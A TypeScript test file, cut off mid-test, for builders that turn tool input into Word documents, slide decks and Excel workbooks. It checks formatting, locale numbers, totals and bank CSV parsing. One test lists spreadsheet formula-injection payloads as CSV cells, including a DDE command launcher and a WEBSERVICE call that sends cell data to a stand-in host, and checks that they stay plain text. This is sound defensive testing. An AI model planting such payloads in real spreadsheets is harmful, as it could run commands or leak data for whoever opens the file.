import { describe, expect, onTestFinished, test } from "vitest";
import { setUserCountry, userForms } from "#bridge/shared/office/local-forms.ts";
import { collectOfficeText } from "#bridge/shared/office/text.ts";
import {
  generateOfficeDocument,
  generateOfficePresentation,
  generateOfficeWorkbook,
  parseOfficeDocument,
  parseOfficeWorkbook,
} from "../codec/index.ts";
import { officeTreeToText } from "../model/to-markdown.ts";
import { sampleMarkdown, sampleSheet, sampleSlides } from "../test-support/builder-samples.ts";
import { partsOf, validationErrors } from "../test-support/office-files.ts";
import { buildDocxFromToolInput, describeUnshownText, type DocumentInput } from "./docx.ts";
import { buildPptxFromToolInput, describeUnshown } from "./pptx.ts";
import { buildXlsxFromToolInput, describeUnshownCells } from "./xlsx.ts";
import {
  describeFormulaTexts,
  describeUnclearDates,
  readTable,
  typedColumns,
} from "./xlsx-table.ts";

const texts = (node: unknown) => collectOfficeText(node).join("|");

test("figures in tables and slides have the decimal sign of the user's country", () => {
  const { locale } = userForms;
  setUserCountry("lv-LV");
  onTestFinished(() => setUserCountry(locale));
  const table = { headers: ["2026"], rows: [[8.125], [2027]] };
  const document = buildDocxFromToolInput({ blocks: [{ type: "table", ...table }] });
  const stats = [{ value: 4.5, label: "t" }];
  const { slides } = buildPptxFromToolInput({ slides: [{ layout: "stats", title: "A", stats }] });
  expect(texts(document.sections)).toMatch(/^2026\|8,125\|2027/);
  expect(texts(slides)).toContain("4,5");
});

describe("documents", () => {
  const blocksOf = (input: DocumentInput) =>
    buildDocxFromToolInput(input).sections[0]?.children ?? [];

  test("Markdown becomes valid headings, runs, tables, callouts and lists in the scheme", async () => {
    const input = {
      markdown: sampleMarkdown,
      colorScheme: "ocean",
      colors: { primary: "#2f5233", border: "red" },
    };
    const blocks = blocksOf(input);
    expect(blocks.map(texts)).toEqual([
      "Results",
      "Sales |rose| by |a third|, see |report.csv|: 2 * 3.",
      "Regions",
      "By |region|:",
      "Region|Sales||North|10||South|12|extra",
      "",
      "After it.",
      "Growth came|\n|from the south.",
      "",
      "Plans",
      "Hire",
      "soon",
      "npm start",
      "Expand",
      "Total",
    ]);
    const byPlace = [0, 1, 2, 4, 10, 11, 13, 14].map((place) => blocks[place]);
    expect(byPlace).toMatchObject([
      { paragraph: { heading: "Heading1", children: [{ color: "2F5233" }] } },
      {
        paragraph: {
          children: [
            {},
            { bold: true },
            {},
            { italic: true },
            {},
            { font: { name: "Consolas" } },
            {},
          ],
        },
      },
      { paragraph: { heading: "Heading2" } },
      { table: { columnWidths: [3360, 3360, 3360], borders: { top: { color: "BAE6FD" } } } },
      { paragraph: { numbering: { isOrdered: true, start: 1 } } },
      { paragraph: { numbering: { reference: "list_1", level: 1 } } },
      { paragraph: { numbering: { isOrdered: true, start: 1 } } },
      { paragraph: { heading: "Heading4", children: [{ text: "Total", bold: true }] } },
    ]);
    const bytes = await generateOfficeDocument(buildDocxFromToolInput(input));
    expect(await validationErrors(bytes, "docx")).toEqual([]);
    expect(partsOf(bytes)["word/_rels/document.xml.rels"]).toContain(
      "https://example.com/a?b=1&amp;c=2",
    );
    expect(officeTreeToText(await parseOfficeDocument(bytes))).toContain(
      "| --- | ---: | --- |\n| North | 10 |  |\n| **South** | 12 | extra |",
    );
  });

  test("a text that a model has put into a code block or escaped twice is none", () => {
    const markdown = "# Reminder\n\nYou owe **12** trays.\n";
    const wanted = blocksOf({ markdown });
    expect(wanted.map(texts)).toEqual(["Reminder", "You owe |12| trays."]);
    for (const fence of ["```", "```markdown"])
      expect(blocksOf({ markdown: `${fence}\n${markdown}\`\`\`` })).toEqual(wanted);
    expect(blocksOf({ markdown: markdown.replaceAll("\n", String.raw`\n`) })).toEqual(wanted);
    const escapedList = String.raw`- Bread\n- Milk`;
    expect(blocksOf({ markdown: escapedList })).toEqual(blocksOf({ markdown: "- Bread\n- Milk" }));
  });

  test("a line below a list is no part of its last item, unless it stands below its text", () => {
    const markdown =
      "**With it:**\n- a chair\n  of oak\n- a table\n**Without:**\n1. a lamp\nTotal: 5 €";
    expect(texts(blocksOf({ markdown }))).toBe(
      "With it:|a chair|\n|of oak|a table|Without:|a lamp|Total: 5 €",
    );
  });

  test("the lines of an address and the room for a signature stay, also when they are read back", async () => {
    const markdown =
      "Muster GmbH\nHauptstr. 1\n\nDear Ada,\n\n- Pay to:\n  Muster GmbH\n- Sign\n\nYours\n\n\n\n_______\nBob";
    const bytes = await generateOfficeDocument(buildDocxFromToolInput({ markdown }));
    expect(officeTreeToText(await parseOfficeDocument(bytes))).toBe(markdown);
  });

  test("lines that begin with dates keep their days", async () => {
    const markdown = "Feiertage:\n\n1. Mai\n3. Oktober\n25. Dezember\n26. Dezember";
    const bytes = await generateOfficeDocument(buildDocxFromToolInput({ markdown }));
    const lines = officeTreeToText(await parseOfficeDocument(bytes)).split(/\n+/);
    expect(lines).toEqual(markdown.split(/\n+/));
    // Where one is deleted, those below it keep their days as well.
    const days = "25. Dezember: Anreise\n26. Dezember: Tour";
    expect(texts(blocksOf({ markdown: days }))).toBe(days.replace("\n", "|"));
  });

  test("a star that a price has begins its note, and no list", () => {
    const prices = "- Cake 3 €*\n- Tea 2 €\n\n* incl. VAT";
    expect(texts(blocksOf({ markdown: prices }))).toBe("Cake 3 €*|Tea 2 €|* incl. VAT");
    expect(texts(blocksOf({ markdown: "Cake 3 €*\n\n* a\n* b" }))).toBe("Cake 3 €*|a|b");
  });

  test("numbered items are counted, and each list begins anew", async () => {
    const markdown = "1. Mix\n  - Salt\n2. Bake\n\nLater:\n\n1. Eat\n- Rest";
    const blocks = [{ type: "numbered_list", items: ["Wash up"] }];
    const numbersOf = async (input: DocumentInput) => {
      const bytes = await generateOfficeDocument(buildDocxFromToolInput(input));
      const { sections } = await parseOfficeDocument(bytes);
      return sections[0]!.children.map((block) => {
        const { reference, level, isOrdered } =
          ("paragraph" in block && block.paragraph.numbering) || {};
        return isOrdered ? reference : level;
      });
    };
    const [mix, salt, bake, text, eat, rest] = await numbersOf({ markdown });
    expect([mix === bake, salt, text, eat === mix, rest]).toEqual([true, 1, undefined, false, 0]);
    const [washUp] = await numbersOf({ blocks });
    expect([mix, eat, washUp]).toEqual(Array(3).fill(expect.stringMatching(/^list_/)));
  });

  test.each<[DocumentInput, string]>([
    [
      { title: "T", author: "Ann", date: "May", markdown: " ", content: "Body" },
      "T|Ann  •  May|Body",
    ],
    [
      {
        blocks: [
          "skipped",
          { type: "table", headers: ["no rows"] },
          { type: "list", items: [1, { text: "b" }] },
          { type: "table", headers: ["Name"], rows: [{ name: "Ann" }] },
          { text: "c" },
          { type: "paragraph", content: "d" },
        ],
      },
      "1|b|Name|Ann|c|d",
    ],
    [{ title: "T", markdown: "# T\n\nBody" }, "T|Body"],
    [{ markdown: "Ort\n\n28. Dezember 2026\n\nHallo" }, "Ort|28. Dezember 2026|Hallo"],
    [{ markdown: "- >= 5 pcs\n- > 9 pcs" }, ">= 5 pcs|> 9 pcs"],
    [{ markdown: "1. 2. 2027\nHallo" }, "1. 2. 2027|Hallo"],
    [{ markdown: "28. Dezember 2026\n\n1. Wahl" }, "28. Dezember 2026|Wahl"],
    [{ markdown: "1. Umsatz 2025\n\n2. Umsatz 2026" }, "Umsatz 2025|Umsatz 2026"],
    [
      { markdown: "Date: __/__/____ (____) or ___.___.20__" },
      "Date: __/__/____ (____) or ___.___.20__",
    ],
    [
      { markdown: '_____   _____\nPlace   "____" or "____"' },
      '_____   _____|\n|Place   "____" or "____"',
    ],
    [
      { markdown: String.raw`**\\nas\Alt\_a** or C:\_b\*.txt, C:\\c` },
      String.raw`\\nas\Alt\_a| or C:\_b\*.txt, C:\c`,
    ],
    [{ markdown: "![Bay](Bay 2026 (1).jpg)\n\n![Roof](roof.jpg 'Leak')" }, "Bay|Roof"],
    [{ markdown: "So:\n```\n![Bay](bay.jpg)\n```" }, "So:|![Bay](bay.jpg)"],
    [{ markdown: "Kolleg*innen, Kund*innen: 2*a + 3*b" }, "Kolleg*innen, Kund*innen: 2*a + 3*b"],
    [{ markdown: "Net (*), __gross!__ (*), *half*way" }, "Net (*), |gross!| (*), |half|way"],
    [{ sections: ["# A", { title: "B", children: [{ type: "quote", text: "c" }] }] }, "A|B|c"],
    [{ title: "T", sections: [{ children: [{ paragraph: { text: "As given" } }] }] }, "As given"],
  ])("%j gives %s", (input, expected) => {
    expect(texts(blocksOf(input))).toBe(expected);
  });

  test("a table is shown however it is passed, and what the document does not show is told", () => {
    const [headers, rows] = [["Name", "Price"], [["Rent", "900 €"]]];
    const blocks = [
      { table: { headers, rows } },
      { type: "table", rows: [{ cells: headers }, [{ text: "Rent", bold: true }, "900 €"]] },
      { type: "bullet_list", points: ["**Heat** it"] },
      { type: "paragraph", text: "See [the **list**](https://example.com)", align: "center" },
    ];
    const input = { title: "Costs", blocks, sections: [{ heading: "Later" }] };
    const table = "Name|Price|Rent|900 €";
    expect(texts(blocksOf(input))).toBe(`Costs|${table}|${table}|See |the |list`);
    expect(describeUnshownText(input, buildDocxFromToolInput(input))).toBe(
      'It does not show "**Heat** it", "Later".',
    );
    const { sections } = input;
    expect(describeUnshownText({ sections }, buildDocxFromToolInput({ sections }))).toBe("");
  });
});

test("each slide gets the layout that its name or its fields ask for, and the deck is valid", async () => {
  const tree = buildPptxFromToolInput({ slides: sampleSlides });
  expect(tree.slides.map(texts)).toEqual([
    "2027|Annual Plan|Where we go next",
    "Goals|Growth: |double the revenue|Meet at 10:30 by the bay|See https://example.com|From 2**10 to 2**20 users",
    "|42%|GROWTH|7|MARKETS",
    "|Plan|Price|Basic|10|Pro|",
    "|Before|Slow|Manual|After|Fast",
    "|Wine|Beer|Tea",
    "“It just works.”|— A customer",
    "Outlook|The next year",
    "Drinks|Wine|Beer|Coffee",
    "Next|Hire|Ann: Sell|team@example.com",
  ]);
  expect(tree.slides[6]?.notes).toBe("Pause here");
  expect(await validationErrors(await generateOfficePresentation(tree), "pptx")).toEqual([]);
});

test("a table is shown however it is passed, and what no slide shows is told", () => {
  const rows = [["Rent", "900 €"]];
  const headers = ["Name", "Price"];
  const slides = [
    { layout: "title", title: "A", table: { headers, rows } },
    { layout: "bullets", table: [headers, ...rows] },
    { layout: "split", rows: [{ Name: "Rent", Price: "900 €" }] },
    { content: "| Name | Price |\n|---|---|\n| **Rent** | 900 € |" },
    { headers, rows, items: ["From **May** on"], title: "B" },
  ];
  const tree = buildPptxFromToolInput({ slides });
  for (const slide of tree.slides) expect(texts(slide)).toContain("Name|Price|Rent|900 €");
  const unshown = (specs: unknown[]) => {
    const built = buildPptxFromToolInput({ slides: specs }).slides;
    return specs.map((spec, index) => describeUnshown(spec, built[index], "It")).join("");
  };
  expect(unshown(slides)).toBe('It does not show "From **May** on".');
  expect(unshown(sampleSlides)).toBe("");
  const many = Array.from({ length: 30 }, (_, index) => [`Customer ${index}`]);
  for (const full of [{ headers, rows: many }, { items: many.flat() }])
    expect(unshown([full])).toMatch(/^It is too full: .* Spread them over several slides\.$/);
});

test("four long figures stay whole, and a short list is large enough for a room", () => {
  const stats = Array.from({ length: 4 }, () => ({ value: "$1,250,000", label: "Sales" }));
  const { slides } = buildPptxFromToolInput({ slides: [{ stats }, { items: ["One", "Two"] }] });
  const [figure, point] = slides.map(({ children }) => {
    const last = children.at(-1);
    return last && "shape" in last ? last.shape.textBody?.paragraphs[0]?.children[0]?.size : 0;
  });
  // The card has room for some 178 points, and a bold digit takes half of its size.
  expect(figure! * 10 * 0.5).toBeLessThan(178);
  expect(point).toBeGreaterThanOrEqual(20);
});

describe("workbooks", () => {
  test("rows are read however they are passed, and what the workbook does not show is told", () => {
    const headers = ["Name", "Age"];
    const sheets = [
      { name: "A", rows: [{ Name: "Ann" }, { Name: "Bob", Age: "=1+1" }] },
      { name: "B", headers, data: [["Ann", 3]] },
      { name: "C", headers, data: [headers, ["Ann", 3]] },
      { name: "D", headers, rows: ["Ann"] },
      {
        name: "F",
        headers,
        rows: [[{ value: "Ann", style: { color: "red" } }, { formula: "1+2" }]],
      },
      { name: "G", headers, rows: [{ cells: ["Ann", 3] }] },
      { name: "H", rows: [{ Name: { value: "Ann" }, Age: { value: 3 } }] },
      { name: "E", cells: { A1: "Lost" } },
    ];
    const tree = buildXlsxFromToolInput({ sheets });
    expect(tree.worksheets.map(({ rows }) => texts(rows))).toEqual([
      "Name|Age|Ann|Bob|2",
      "Name|Age|Ann|3",
      "Name|Age|Ann|3",
      "Name|Age|Ann",
      "Name|Age|Ann|3",
      "Name|Age|Ann|3",
      "Name|Age|Ann|3",
      "",
    ]);
    expect(describeUnshownCells({ sheets }, tree)).toBe('It does not show "Lost".');
    expect(describeUnshownCells({ title: "Staff 2026", sheets }, tree)).toMatch(
      /^No sheet shows the title "Staff 2026".+\nIt does not show "Lost"\.$/,
    );
    const withCharts = (charts: object[]) => ({ sheets: [{ name: "A", headers, charts }] });
    expect(describeUnshownCells(withCharts([]), tree)).toBe("");
    expect(describeUnshownCells(withCharts([{ type: "bar", dataRange: "A1:B3" }]), tree)).toBe(
      "It has no chart: no tool here can make one.",
    );
  });

  test("totals cover exactly the data rows of the columns with numbers, and the file is valid", async () => {
    const bytes = await generateOfficeWorkbook(buildXlsxFromToolInput({ sheets: [sampleSheet] }));
    const [sheet] = (await parseOfficeWorkbook(bytes)).worksheets;
    expect(texts(sheet?.rows[4])).toBe("Nuts, salted|00501|1250|0.125|2.75|-42");
    expect(sheet?.rows[6]?.cells.map(({ formula, value }) => [formula, value])).toEqual([
      [undefined, "Total"],
      [undefined, null],
      ["SUM(C5:C6)", 1253.5],
      [undefined, null],
      ["SUM(E5:E6)", 2.85],
      ["SUM(F5:F6)", -40],
    ]);
    expect(await validationErrors(bytes, "xlsx")).toEqual([]);
  });

  test("formulas get results, and the formats of what they read", async () => {
    const input = {
      title: "Fair",
      data: [
        ["Stall", "Price", "Count", "Sum", "Due", "Hours"],
        ["Cake", "$2.50", 40, "=B4*C4", "2026-03-15", "18:00"],
        ["Tea", "$1,000", "1,234", "=B5*C5", "=E4+7", "12:00"],
        ["Broken", "=SUM(", "=FOO(1)", "=B4/0", '=IF(C4>5,"many","few")', "=F4+F5"],
      ],
    };
    const [sheet] = buildXlsxFromToolInput(input).worksheets;
    const cells = sheet!.rows.slice(3).map((row) =>
      row.cells.slice(1).map(({ formula, value, error, style }) => {
        const format = typeof style === "object" ? style.numFmt : undefined;
        return [formula, error ?? value, format].map(String).join(" ");
      }),
    );
    expect(cells).toEqual([
      [
        "undefined 2.5 $#,##0.00",
        "undefined 40 #,##0",
        "B4*C4 100 $#,##0.00",
        "undefined 46096 m/d/yyyy",
        "undefined 0.75 h:mm",
      ],
      [
        "undefined 1000 $#,##0.00",
        "undefined 1234 #,##0",
        "B5*C5 1234000 $#,##0.00",
        "E4+7 46103 m/d/yyyy",
        "undefined 0.5 h:mm",
      ],
      [
        "undefined =SUM( undefined",
        "FOO(1) null undefined",
        "B4/0 #DIV/0! undefined",
        'IF(C4>5,"many","few") many undefined',
        "F4+F5 1.25 [h]:mm",
      ],
    ]);
  });

  test.each([2, 4])(
    "a total has all amounts, also in other digits, when row %d is the first",
    (row) => {
      const data = [
        ["নাম", "মোবাইল", "বাকি"],
        ["রাশিদা", "০১৭১২-৩৪৫৬৭৮", "১৫০"],
        ["করিম", "01811-223344", "১,২৫০"],
        ["মোট", null, `=SUM(C${row}:C${row + 1})`],
      ];
      const [sheet] = buildXlsxFromToolInput({ title: "বাকি", data }).worksheets;
      const [first, , total] = sheet!.rows.slice(3);
      expect(first?.cells[1]?.value).toBe("০১৭১২-৩৪৫৬৭৮");
      expect(total?.cells[2]).toMatchObject({ formula: "SUM(C4:C5)", value: 1400 });
    },
  );

  test("what does not add up has no total, and codes and years are shown as they are", () => {
    const input = {
      sheets: [
        {
          headers: [
            "Guest",
            "Year",
            "ZIP",
            "Arrival",
            "Paid",
            "Order #",
            "Rate",
            "Start",
            "Tip",
            "Hours",
          ],
          rows: [
            ["Ann", 2026, "01234", "2026-03-01", "5 or 6", 1001, 5, "06:00", 5, "09:45"],
            [
              "Bob",
              2026,
              "80331",
              "2026-12-27",
              "1,234",
              1002,
              "=A2/0",
              "09:00",
              "none",
              "=MOD(H2-J2,1)",
            ],
          ],
          totals: true,
        },
      ],
    };
    const [, , second, totals] = buildXlsxFromToolInput(input).worksheets[0]!.rows;
    expect(second?.cells[1]).toMatchObject({ value: 2026, style: { numFmt: "0" } });
    expect(second?.cells[2]?.value).toBe("80331");
    expect(second?.cells[5]).toMatchObject({ value: 1002, style: { numFmt: "0" } });
    expect(totals?.cells.map(({ value }) => value)).toEqual([
      "Total",
      ...Array<string>(7).fill(""),
      5,
      1.25,
    ]);
    expect(totals?.cells.at(-1)?.style).toMatchObject({ numFmt: "[h]:mm" });

    for (const total of [
      ["Total costs", 30],
      ["Totale", 30],
      ["Итого за май", 30],
      ["Razem", 30],
      ["Samtals án VSK", 30],
      ["合计金额", 30],
      ["ລວມທັງໝົດ", 30],
      ["จำนวนเงินทั้งสิ้น", 30],
      // Where the first column has dates, the label mostly stands in the next one.
      ["", "Total"],
      ["Office", "=SUM(B2:B3)"],
    ]) {
      const rows = [["A", 10], ["B", 20], total, ["C", 30]];
      const withTotal = buildXlsxFromToolInput({
        sheets: [{ headers: ["Item", "Cost"], rows, totals: true }],
      });
      expect(withTotal.worksheets[0]!.rows).toHaveLength(5);
    }
  });

  test("a running balance looks like the amounts that it adds up", () => {
    const rows = [
      ["Opening", null, null, 350_000],
      ["Flour", 262_792.78, null, "=D2+B3-C3"],
      ["Salt", null, 61_039.05, "=D3+B4-C4"],
    ];
    const headers = ["Entry", "In", "Out", "Balance"];
    const [sheet] = buildXlsxFromToolInput({ sheets: [{ headers, rows }] }).worksheets;
    for (const { cells } of sheet!.rows.slice(2))
      expect(cells[3]).toMatchObject({ style: { numFmt: "#,##0.00" } });
  });

  test.each(["€", "₸", "₹"])("a price in %s times a count is an amount in it", (sign) => {
    const rows = [[2, `${sign}1.50`, "=A2*B2"]];
    const sheets = [{ headers: ["Count", "Price", "Sum"], rows }];
    const [sheet] = buildXlsxFromToolInput({ sheets }).worksheets;
    const [, price, sum] = sheet!.rows[1]!.cells;
    expect(sum!.style).toMatchObject({ numFmt: expect.stringContaining(sign) as string });
    expect(price!.value).toBe(1.5);
  });

  test.each([
    ["Price, €", "#,##0.00"],
    ["Price in euros", "#,##0.00"],
    ["ZiG", "#,##0.00"],
    ["Price (USD)", "$#,##0.00"],
    ["Price", "$#,##0.00"],
    ["Price per Ft", "$#,##0.00"],
  ])("under %s, a price converted from dollars has the format %s", (header, numFmt) => {
    const rows = [["Bread", "$1.50", "=ROUND(B2/1.0842,2)"]];
    const sheets = [{ headers: ["Item", "Old", header], rows }];
    const [sheet] = buildXlsxFromToolInput({ sheets }).worksheets;
    expect(sheet!.rows[1]!.cells[2]!.style).toMatchObject({ numFmt });
  });

  test.each([
    ["fr-CH", "Prix en francs"],
    ["nb-NO", "Pris i kroner"],
    ["es-MX", "Precio en pesos"],
    ["sr-RS", "Cena (din.)"],
    ["ru-RU", "Цена в рублях"],
  ])(
    "in %s, a price under %j that was converted from euros is shown in none",
    (country, header) => {
      const { locale } = userForms;
      setUserCountry(country);
      onTestFinished(() => setUserCountry(locale));
      const rows = [["Bread", "€1.50", "=ROUND(B2*17.5,2)"]];
      const sheets = [{ headers: ["Item", "Old", header], rows }];
      const [sheet] = buildXlsxFromToolInput({ sheets }).worksheets;
      expect(sheet!.rows[1]!.cells[2]!.style).toMatchObject({ numFmt: "#,##0.00" });
    },
  );

  test.each(["D$4", "Summary!B2"])(
    "a share of the total in %s, which comes later, is no amount",
    (total) => {
      const rows = [
        ["Rent", 2, "$450.50", "=B2*C2", `=D2/${total}`],
        ["Power", 3, "$20.25", "=B3*C3", `=D3/${total}`],
        ["Total", null, null, "=SUM(D2:D3)", "=SUM(E2:E3)"],
      ];
      const headers = ["Item", "Count", "Price", "Cost", "% of total"];
      const summary = { name: "Summary", headers: ["", ""], rows: [["All", "=SUM(Costs!D2:D3)"]] };
      const sheets = [{ name: "Costs", headers, rows }, summary];
      const [sheet, other] = buildXlsxFromToolInput({ sheets }).worksheets;
      expect(other!.rows[1]!.cells[1]).toMatchObject({ style: { numFmt: "$#,##0.00" } });
      for (const { cells } of sheet!.rows.slice(1))
        expect(cells[4]).toMatchObject({ style: { numFmt: "0.0%" } });
    },
  );

  test("a number in the first row stays one, so that formulas compare and multiply it", () => {
    const sales = [[46_000, 5, "=SUMPRODUCT((YEAR(A2:A2)=C1)*B2:B2)*B1"]];
    for (const sheet of [
      { headers: ["Rate", 491.96775, 2025], rows: sales },
      { data: [["Rate", 491.96775, 2025], ...sales] },
    ]) {
      const [built] = buildXlsxFromToolInput({ sheets: [sheet] }).worksheets;
      expect(built!.rows[0]!.cells.map(({ value }) => value)).toEqual(["Rate", 491.96775, 2025]);
      expect(built!.rows[1]!.cells[2]!.value).toBeCloseTo(5 * 491.96775);
    }
  });

  test("the days of a timetable stand above its texts", () => {
    const table = { headers: ["Name", 1], rows: [["Ann", "Early"]] };
    const [sheet] = buildXlsxFromToolInput({ sheets: [table] }).worksheets;
    expect(sheet!.rows[0]!.cells[1]!.style).toMatchObject({ alignment: { horizontal: "left" } });
  });

  test("records whose years JSON has put first are refused, since formulas would read other columns", () => {
    const records = [{ Item: "Rent", 2026: 5, 2027: "=B2*2" }];
    expect(() => buildXlsxFromToolInput({ records })).toThrow('pass "headers" and "rows" as lists');
  });

  test("a code is a text in each sheet, so that formulas find it in the others", () => {
    const row = ["5208", "=XLOOKUP(A2,Sales!A2:A2,Sales!B2:B2)", "=MAX(Sales!C2:C2)"];
    const sheets = [
      { name: "Sales", headers: ["Code", "Tax", "Due"], rows: [["5208", 12.5, "2027-04-05"]] },
      { headers: ["Code", "Tax", "Due"], rows: [row] },
    ];
    const [, second] = buildXlsxFromToolInput({ sheets }).worksheets;
    const cells = second?.rows[1]?.cells ?? [];
    expect(cells.map(({ value }) => value)).toEqual(["5208", 12.5, 46_482]);
    expect(cells[2]?.style).toMatchObject({ numFmt: "m/d/yyyy" });

    const fromCsv = [
      { name: "Sales", csv: "Code,Tax\n5208,12.5" },
      { rows: [["5208", 5, row[1]]] },
    ];
    const [, third] = buildXlsxFromToolInput({ sheets: fromCsv }).worksheets;
    expect(third?.rows[1]?.cells.at(-1)?.value).toBe(12.5);
  });

  test.each([
    [true, [2, 5]],
    [
      ["Net", "Pieces"],
      [2, 4],
    ],
  ])("with totals %j, the columns %j of a bill have one", (totals, summed) => {
    const headers = ["Item", "Year", "Pieces", "Price", "Net", "Gross"];
    const rows = [
      ["Desk", 2026, 2, "$100.00", "19%", "=C2*D2"],
      ["Lamp", 2026, 3, "$20.00", "7%", "=C3*D3"],
    ];
    if (totals !== true) for (const [at, net] of [200, 60].entries()) rows[at]![4] = net;
    const [sheet] = buildXlsxFromToolInput({ sheets: [{ headers, rows, totals }] }).worksheets;
    const cells = sheet!.rows.at(-1)!.cells;
    expect(cells.flatMap(({ formula }, at) => (formula ? at : []))).toEqual(summed);
  });

  test("a total that was asked for also adds up what is not calculated here, or not filled in yet", () => {
    const rows = [
      ["Rent", "=FOO(5)", 3, null],
      ["Food", 7, "3 or 4", ""],
    ];
    const headers = ["Item", "Cost", "Pieces", "Paid"];
    const sheets = [{ headers, rows, totals: headers.slice(1) }];
    const cells = buildXlsxFromToolInput({ sheets }).worksheets[0]!.rows.at(-1)!.cells;
    expect(cells.map(({ formula, value }) => formula ?? value)).toEqual([
      "Total",
      "SUM(B2:B3)",
      "",
      "SUM(D2:D3)",
    ]);
    expect(cells[1]?.value).toBeNull();
  });

  test.each([
    ["=SUM(B2:B2)", "SUM(B2:B2)"],
    ['="0012"', '"0012"'],
    ["='My Sheet'!B2", "'My Sheet'!B2"],
    ['=HYPERLINK("https://a.example/?"&B2)', undefined],
    ['=SUM(B2,_xlfn.WEBSERVICE("https://a.example/?"&B2))', undefined],
    ["='https://a.example/[a.xlsx]S'!A1", undefined],
    ["=cmd|'/C calc'!A0", undefined],
    ["=== Part two ===", undefined],
  ])("of a CSV, %s becomes the formula %s", (text, formula) => {
    const csv = `Name,Amount,Note\nAda,30.50,"${text.replaceAll('"', '""')}"`;
    const { worksheets } = buildXlsxFromToolInput({ csv });
    const [, amount, note] = worksheets[0]!.rows[1]!.cells;
    expect(amount?.value).toBe(30.5);
    expect(note?.formula).toBe(formula);
    if (!formula) expect(note?.value).toBe(text);
    expect(describeFormulaTexts(worksheets)).toMatch(formula ? /^$/ : /: C2\./);
  });

  test("a bank's list has its dates, also below a line with the numbers of the account", () => {
    const csv = `Conto;000123;IBAN;IT60X0542
Saldo al 01/10/2026;;;;;1.200,50
Data;Valuta;Causale;Dare 1%;Avere;Saldo
02/10/2026;02/10/2026;026;518,50;;682,00
13/10/2026;14/10/2026;048;;80,31;762,31`;
    const { rows } = buildXlsxFromToolInput({ csv }).worksheets[0]!;
    expect(rows.slice(1).map(({ cells }) => cells.map(({ value }) => value || null))).toEqual([
      ["Saldo al 01/10/2026", null, null, null, null, 1200.5],
      ["Data", "Valuta", "Causale", "Dare 1%", "Avere", "Saldo"],
      [46_297, 46_297, "026", 518.5, null, 682],
      [46_308, 46_309, "048", null, 80.31, 762.31],
    ]);
  });

  test.each([
    // As Dutch banks write it.
    `"IBAN","Datum","Bedrag"\n"NL44","2026-10-01","-45,60"\n"NL44","2026-10-02","+2300,00"`,
    // As Polish ones do.
    `#Waluta;#Wydatki\nPLN;-45,60\n\n#Data;#Opis;Bedrag;\n${"2026-10-01;A;-45,60;\n2026-10-02;B;2 300,00;\n".repeat(3)}`,
  ])("a bank's amounts are numbers below the header of their list: %j", (csv) => {
    const { rows } = buildXlsxFromToolInput({
      sheets: [{ csv, isCsvFile: true, totals: ["Bedrag"] }],
    }).worksheets[0]!;
    const amounts = rows.map(({ cells }) => cells[2]?.value ?? null);
    expect(amounts.slice(amounts.indexOf("Bedrag")).slice(1, 3)).toEqual([-45.6, 2300]);
    expect(rows.at(-1)?.cells[2]?.formula).toMatch(/^SUBTOTAL|^SUM/);
    // Without being asked for a total, too.
    const { values } = readTable({ csv, isCsvFile: true });
    expect(values.slice(0, 2).map((cells) => cells[2]?.value)).toEqual([-45.6, 2300]);
  });

  test("a total leaves out the closing balance below a bank's list", () => {
    const csv = "Date;Text;Amount\n2026-12-01;A;12,50\n2026-12-02;B;-2,50\n\n;Balance;99,00\n";
    const sheets = [{ csv, isCsvFile: true, totals: ["Amount"] }];
    const { rows } = buildXlsxFromToolInput({ sheets }).worksheets[0]!;
    expect(rows.at(-1)?.cells[2]).toMatchObject({ value: 10, formula: "SUM(C2:C3)" });
  });

  test("a timetable keeps its header, whose corner is empty", () => {
    const { headers, values } = readTable({ csv: ",Mon 5,Tue 6\nAnna,Early,Late\nBob,Late,Off" });
    expect(headers).toEqual(["", "Mon 5", "Tue 6"]);
    expect(values).toHaveLength(2);
  });

  test.each([
    '"01.07.2026";"Käse";"2.165,50"\n"03.07.2026";"Post";"-500,25"\n',
    "20260701;Käse;2165,50\n20260703;Post;-500,25\n",
  ])("a bank's list without a header keeps its lines, and all are counted: %j", (csv) => {
    const sums = { name: "Sum", rows: [["=SUM(Bank!C1:C2)"]] };
    const sheets = [{ name: "Bank", csv, isCsvFile: true, totals: true }, sums];
    const [bank, sum] = buildXlsxFromToolInput({ sheets }).worksheets;
    const amounts = bank!.rows.map(({ cells }) => cells[2]);
    expect(amounts).toMatchObject([
      { value: 2165.5 },
      { value: -500.25 },
      { value: 1665.25, formula: "SUM(C1:C2)" },
    ]);
    expect(sum?.rows.at(-1)?.cells[0]?.value).toBe(1665.25);
  });

  test("amounts are read as their column writes them, and a total shows the cents of each", () => {
    const csv =
      "Datum;Zweck;Betrag;Saldo\n01.03.2026;Miete;-1.450,00;1.500\n02.03.2026;Gehalt;800,5;2.300";
    const [, , second, totals] = buildXlsxFromToolInput({
      sheets: [{ csv, totals: true }],
    }).worksheets[0]!.rows;
    expect(second?.cells.slice(2)).toMatchObject([
      { value: 800.5, style: { numFmt: "#,##0.00" } },
      { value: 2300, style: { numFmt: "#,##0" } },
    ]);
    expect(totals?.cells[2]).toMatchObject({ value: -649.5, style: { numFmt: "#,##0.00" } });

    const whole = buildXlsxFromToolInput({ csv: "Name;Beitrag\nAnna;30,00\nMia;1.015,00" });
    expect(whole.worksheets[0]!.rows[2]?.cells[1]).toMatchObject({
      value: 1015,
      style: { numFmt: "#,##0.00" },
    });

    const rows = [
      ["Rent", 1000.5],
      ["Food", 800],
      ["Both", "=SUM(B2:B3)"],
      ["Half", "=B4/4"],
    ];
    const costs = buildXlsxFromToolInput({ sheets: [{ headers: ["Item", "Cost"], rows }] });
    expect(costs.worksheets[0]!.rows.slice(1).map(({ cells }) => cells[1]?.style)).toMatchObject(
      rows.map(() => ({ numFmt: "#,##0.00" })),
    );

    // Another quantity would have cents, which must not be hidden then.
    const data = [
      ["Item", "Quantity", "Rate", "Amount", "Boxes"],
      ["Chairs", 250, 7.5, "=B2*C2", "=ROUNDUP(B2/C2,0)"],
      ["Total", null, null, "=SUM(D2:D2)", null],
    ];
    const [quotation] = buildXlsxFromToolInput({ data }).worksheets;
    const formats = quotation!.rows.map(({ cells }) => cells.slice(3).map(({ style }) => style));
    expect(formats.slice(1)).toMatchObject([
      [{ numFmt: "#,##0.00" }, { numFmt: "#,##0" }],
      [{ numFmt: "#,##0.00" }, {}],
    ]);
  });

  test.each(['=IF(A2="Wages",0,ROUND(B2/11,2))', "=MAX(0,B2-2000)"])(
    "where %j may be none, it is an amount in each entry, and in total",
    (first) => {
      const formula = (row: number) => first.replace(/(?<=[AB])2/g, String(row));
      const rows = [
        ["Wages", 2450.5, formula(2)],
        ["Sales", 1100, formula(3)],
